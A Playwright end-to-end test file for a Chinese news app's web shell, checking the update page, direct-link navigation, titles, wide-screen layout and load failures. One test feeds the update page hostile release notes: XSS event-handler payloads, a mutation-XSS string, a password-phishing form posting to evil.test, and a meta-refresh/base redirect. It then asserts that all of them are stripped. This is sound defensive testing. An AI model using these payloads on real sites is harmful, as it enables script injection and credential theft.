import { expect, test, type APIRequestContext, type Page } from '@playwright/test'
import { SANDBOX_URL } from './support/ports'

// The app shell as a new user meets it, against the sandbox and the built app: hostile release
// notes on the update page, the update confirmed before the entry page's relaunch, a page
// opened alone by a link, the browser tab's title, the wide-screen backdrop, a clean start and
// a page whose code cannot be fetched. The page and the sandbox run on one chosen daytime clock.

const DAY = Date.parse('2026-12-26T10:00:00+08:00')
const HOME = 'pages/tabbar/home/home'
const DETAIL = 'pages/article/detail'
const UPDATE = 'pages/common/update/update'
const ARTICLE = { id: 200001, title: '一图读懂共享单车，看完心里有数' }

async function sandbox(request: APIRequestContext, path: string, body: unknown = {}): Promise<void> {
  const res = await request.post(`${SANDBOX_URL}${path}`, { data: body })
  expect(res.ok(), `${path}: ${await res.text()}`).toBe(true)
}

const top = (page: Page, route: string) => page.locator(`.qw-window.is-top[data-route="${route}"]`)
const dialog = (page: Page, text: string) => page.locator('.van-dialog:visible').filter({ hasText: text })
const hash = (page: Page) => new URL(page.url()).hash

/** The page's clock starts at the chosen hour; `paused` holds its timers until the test runs them. */
async function clockAt(page: Page, paused = false): Promise<void> {
  await page.clock.install({ time: DAY })
  if (paused) await page.clock.pauseAt(DAY)
}

async function shoot(page: Page, name: string): Promise<void> {
  await page.waitForFunction(() =>
    document.getAnimations().every((a) => a.playState !== 'running' || a.effect?.getComputedTiming().iterations === Infinity),
  )
  await page.screenshot({ path: test.info().outputPath(`${name}.png`) })
}

test.beforeEach(async ({ request }) => {
  await sandbox(request, '/__sandbox/reset')
  await sandbox(request, '/__sandbox/clock', { now: DAY })
})
test.afterAll(async ({ request }) => {
  await sandbox(request, '/__sandbox/clock', { now: null })
})

// ------------------------------------------------------------------ update page

/** An installer that never finishes, so the update page stays in view. */
async function holdInstaller(page: Page): Promise<void> {
  await page.route(/\/sandbox\/download\/.*\.apk$/, () => {})
}

// Each trick calls this hook if it ever runs; the page must never reach it.
const RELEASE_NOTES = [
  '<p>1. 资讯频道支持自定义排序；</p>',
  '<style>.update__bar,.update__percent{display:none!important}p{visibility:hidden}</style>',
  '<form action="https://evil.test/steal" method="post"><p>为保证升级，请输入登录密码</p><input type="password" name="pwd"><button>确定</button></form>',
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="update">遮住整个页面</div>',
  '<img src="x" onerror="window.__qwHostile(\'img\')">',
  '<a href="javascript:window.__qwHostile(\'link\')">https://news.test/点此查看详情</a>',
  '<iframe srcdoc="<script>parent.__qwHostile(\'frame\')</script>"></iframe>',
  '<svg><animate onbegin="window.__qwHostile(\'svg\')" attributeName="x" dur="1s"/></svg>',
  '<p onclick="window.__qwHostile(\'click\')" onmouseover="window.__qwHostile(\'hover\')">2. 修复了部分机型视频播放卡顿的问题。</p>',
  '<details open ontoggle="window.__qwHostile(\'toggle\')"><summary>x</summary></details>',
  '<meta http-equiv="refresh" content="0;url=https://evil.test/"><base href="https://evil.test/">',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__qwHostile(\'mxss\')">',
]

test('hostile release notes: the update page shows their text and nothing of their styles, forms or overlays', async ({ page, request }) => {
  await page.addInitScript(() => {
    const w = window as unknown as { __qwHostile: (trick: string) => void; __qwHostileCalled?: string[] }
    w.__qwHostile = (trick) => void (w.__qwHostileCalled ??= []).push(trick)
  })
  const called = () => page.evaluate(() => (window as unknown as { __qwHostileCalled?: string[] }).__qwHostileCalled ?? [])
  await holdInstaller(page)
  await sandbox(request, '/__sandbox/version', {
    version: '1.6',
    down_url: 'https://download.test/qingwu-1.6.apk',
    content: RELEASE_NOTES.join(''),
  })
  await clockAt(page)
  await page.goto('/')
  await dialog(page, '检测到新版本v1.6').getByRole('button', { name: '开始升级' }).click()
  await expect(top(page, UPDATE)).toBeVisible()

  const notes = page.locator('[data-test="update-content"]')
  await expect(notes.getByText('1. 资讯频道支持自定义排序；')).toBeVisible()
  await expect(notes.getByText('2. 修复了部分机型视频播放卡顿的问题。')).toBeVisible()
  await expect(notes.locator('style, form, input, button, iframe, svg, math, meta, base, details, img[onerror]')).toHaveCount(0)
  // Inside the page's own block for the notes, only the wrapper that lays them out is styled.
  const unsafe = await notes.locator('.update__html').evaluate((root) => {
    const found: string[] = []
    for (const el of root.querySelectorAll('*')) {
      for (const attr of el.attributes) {
        if (/^on/i.test(attr.name) || attr.name === 'class' || attr.name === 'srcdoc') found.push(`${el.tagName} ${attr.name}`)
        if (attr.name === 'style' && el.parentElement !== root) found.push(`${el.tagName} style`)
        if (/^(href|src|action)$/i.test(attr.name) && !/^https?:/i.test(attr.value)) found.push(`${el.tagName} ${attr.name}`)
      }
    }
    return found
  })
  expect(unsafe).toEqual([])

  // The progress stays in view and on top: nothing of the notes covers it.
  const bar = page.getByRole('progressbar')
  await expect(bar).toBeVisible()
  await expect(page.locator('[data-test="update-percent"]')).toHaveText('0%')
  // (once the update dialog's dimmed cover has faded out)
  const box = (await bar.boundingBox())!
  const barOnTop = () =>
    page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('[role="progressbar"]') !== null, [
      box.x + box.width / 2,
      box.y + box.height / 2,
    ])
  await expect.poll(barOnTop).toBe(true)

  await notes.getByText('2. 修复了部分机型视频播放卡顿的问题。').click()
  await notes.getByText('https://news.test/点此查看详情').click()
  await page.clock.runFor(2000)
  expect(await called()).toEqual([])
  expect(hash(page)).toBe(`#/${UPDATE}`)
  await shoot(page, 'update-hostile-notes')
})

test('confirming the update before the entry page relaunches: the update page stays, the first tab never comes', async ({ page, request }) => {
  await holdInstaller(page)
  await sandbox(request, '/__sandbox/version', { version: '1.6', down_url: 'https://download.test/qingwu-1.6.apk' })
  await clockAt(page, true)
  await page.goto('/')
  const offer = dialog(page, '检测到新版本v1.6')
  await expect(offer).toBeVisible()
  // The entry page's 1000 ms wait starts once it has an account; the user confirms within it.
  await page.waitForFunction(() => localStorage.getItem('qw:accessToken'))
  await page.clock.runFor(600)
  await offer.getByRole('button', { name: '开始升级' }).click()
  await expect(top(page, UPDATE)).toBeVisible()

  await page.clock.runFor(5000)
  expect(hash(page)).toBe(`#/${UPDATE}`)
  await expect(page.locator(`.qw-window[data-route="${HOME}"]`)).toHaveCount(0)
  await expect(top(page, UPDATE).getByText('正在更新，请耐心等待...')).toBeVisible()
})

// ------------------------------------------------------------------ a page opened alone

test.describe('a page opened alone by a link or a reload', () => {
  test('the detail page: its bar sits at the very top, and its back leads to the first tab', async ({ page }) => {
    await clockAt(page)
    await page.goto(`/#/${DETAIL}?id=${ARTICLE.id}&type=2`)
    const bar = page.locator('[data-subwindow="article-nav-bar"] [data-test="article-nav"]')
    await expect(bar.locator('[data-test="article-nav-title"]')).toHaveText(ARTICLE.title)
    await expect(page).toHaveTitle('文章详情')
    // No status bar in a browser: the bar is its controls' 100 design units (50 px at 375 px).
    const controls = (await bar.locator('.article-nav__controls').boundingBox())!
    expect(controls.y).toBe(0)
    expect((await bar.boundingBox())!.height).toBe(50)
    await shoot(page, 'detail-alone')

    await bar.locator('[data-test="article-nav-back"]').click()
    await expect(top(page, HOME)).toBeVisible()
    expect(hash(page)).toBe(`#/${HOME}`)
    await expect(page).toHaveTitle('首页')
  })

  test('a page with a title bar shows a back button that leads to the first tab', async ({ page }) => {
    await clockAt(page)
    await page.goto(`/#/pages/my/read/read`)
    const win = top(page, 'pages/my/read/read')
    await expect(win.locator('.qw-titlebar__title')).toHaveText('阅读')
    await expect(page).toHaveTitle('阅读')
    await win.getByRole('button', { name: '返回' }).click()
    await expect(top(page, HOME)).toBeVisible()
    expect(hash(page)).toBe(`#/${HOME}`)
  })
})

// ------------------------------------------------------------------ the start

test('a clean start: no request answered 404, Chinese fonts first, the tab named after the app', async ({ page, request }) => {
  const missing: string[] = []
  page.on('response', (r) => {
    if (r.status() === 404) missing.push(r.url())
  })
  await clockAt(page)
  await page.goto('/')
  await expect(page).toHaveTitle('青梧')
  await expect(top(page, HOME)).toBeVisible()
  await expect(page).toHaveTitle('首页')
  await page.clock.runFor(2000)
  expect(missing).toEqual([])
  // The browser asks for the page's icon on its own (unseen by the page): it must be one we serve.
  const icon = await page.locator('link[rel="icon"]').getAttribute('href')
  expect(icon).toBe('/static/images/logo-icon.png')
  expect((await request.get(icon!)).status()).toBe(200)
  const font = await page.evaluate(() => getComputedStyle(document.body).fontFamily)
  expect(font.indexOf('"PingFang SC"')).toBeGreaterThanOrEqual(0)
  expect(font.indexOf('"Noto Sans CJK SC"')).toBeLessThan(font.indexOf('sans-serif'))
})

test('on a wide screen the phone column stands on a quiet backdrop, edges drawn', async ({ browser }) => {
  const context = await browser.newContext({ viewport: { width: 1280, height: 800 }, locale: 'zh-CN', timezoneId: 'Asia/Shanghai' })
  const page = await context.newPage()
  try {
    await clockAt(page)
    await page.goto('/')
    await expect(top(page, HOME)).toBeVisible()
    const look = await page.evaluate(() => {
      const column = document.querySelector('.qw-root') as HTMLElement
      const box = column.getBoundingClientRect()
      return {
        left: box.left,
        width: box.width,
        backdrop: getComputedStyle(document.body).backgroundColor,
        edge: getComputedStyle(column).boxShadow,
      }
    })
    expect(look).toMatchObject({ left: 400, width: 480, backdrop: 'rgb(232, 233, 237)' })
    expect(look.edge).not.toBe('none')
    await shoot(page, 'wide-screen')
  } finally {
    await context.close()
  }
})

test('a page whose code cannot be fetched says so, and the user stays where they were', async ({ page }) => {
  await clockAt(page)
  await page.goto('/')
  await expect(top(page, HOME)).toBeVisible()
  const reward = page.locator('[data-subwindow="home-modal"] .home-modal__close')
  await reward.click()
  await expect(reward).toBeHidden()
  // Offline from here on for the search page's code.
  await page.route(/\/assets\/search-[^/]*\.js$/, (route) => route.abort('internetdisconnected'))
  await page.locator('[data-subwindow="home-topbar"] .home-topbar__search').click()
  await expect(page.locator('.van-toast:visible').filter({ hasText: '页面加载失败，请检查网络后重试' })).toBeVisible()
  expect(hash(page)).toBe(`#/${HOME}`)
  await expect(top(page, HOME)).toBeVisible()
})
